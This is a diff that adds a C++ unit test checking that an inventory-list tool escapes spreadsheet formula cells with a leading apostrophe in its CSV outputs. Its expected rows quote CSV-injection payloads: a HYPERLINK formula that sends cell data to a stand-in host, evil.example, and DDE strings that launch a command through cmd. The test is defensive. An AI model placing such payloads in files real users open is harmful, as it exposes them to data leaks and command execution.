@@ -329,3 +329,41 @@ TEST_F(InventoryList, TheMapLayerKeepsTheListsColumnsWithTheirTypes) {
 }
 
 }  // namespace
+
+// Cells that Excel would evaluate as formulas (tests/data/formula_list.csv:
+// a link that sends a cell away, a command through DDE, an ID "=I8") get a
+// leading apostrophe in both tables; numbers in the table's own format stay
+// numbers, the same text in the other format does not.
+TEST_F(InventoryList, FormulasFromTheListStayText) {
+    const std::string list = ReadFile(QUARVENIK_TEST_DATA "/formula_list.csv");
+    const struct {
+        std::vector<std::string> more;
+        char separator;
+        std::vector<std::string> cells;
+    } formats[] = {
+        {{},
+         ',',
+         {"Fall,ID,Name,Bemerkung",
+          "1,'=I8,\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"klick\"\")\",'-1+1",
+          "2,B-2,'+cmd|' /C calc'!A0,'@SUM(1+1)*cmd|' /C calc'!A0", "3,B-3,-12.5,'\tTabulator",
+          "4,B-4,+3,'@"}},
+        {{"--format", "de"},
+         ';',
+         {"Fall;ID;Name;Bemerkung",
+          "1;'=I8;\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"klick\"\")\";'-1+1",
+          "2;B-2;'+cmd|' /C calc'!A0;'@SUM(1+1)*cmd|' /C calc'!A0", "3;B-3;'-12.5;'\tTabulator",
+          "4;B-4;+3;'@"}},
+    };
+    for (const auto& format : formats) {
+        SCOPED_TRACE(format.separator);
+        StartAfresh();
+        const ProgramRun run = RunList(list, format.more);
+        ASSERT_EQ(0, run.exitCode) << run.err;
+        EXPECT_EQ(format.cells, Heads(ReadFile(Path("aus/uebersicht.csv")), 4, format.separator));
+        std::vector<std::string> ranked;
+        for (std::size_t k = 0; k < format.cells.size(); ++k)
+            ranked.push_back((k == 0 ? "Rang" : std::to_string(k)) + format.separator +
+                             format.cells[k]);
+        EXPECT_EQ(ranked, Heads(ReadFile(Path("aus/rangliste.csv")), 5, format.separator));
+    }
+}
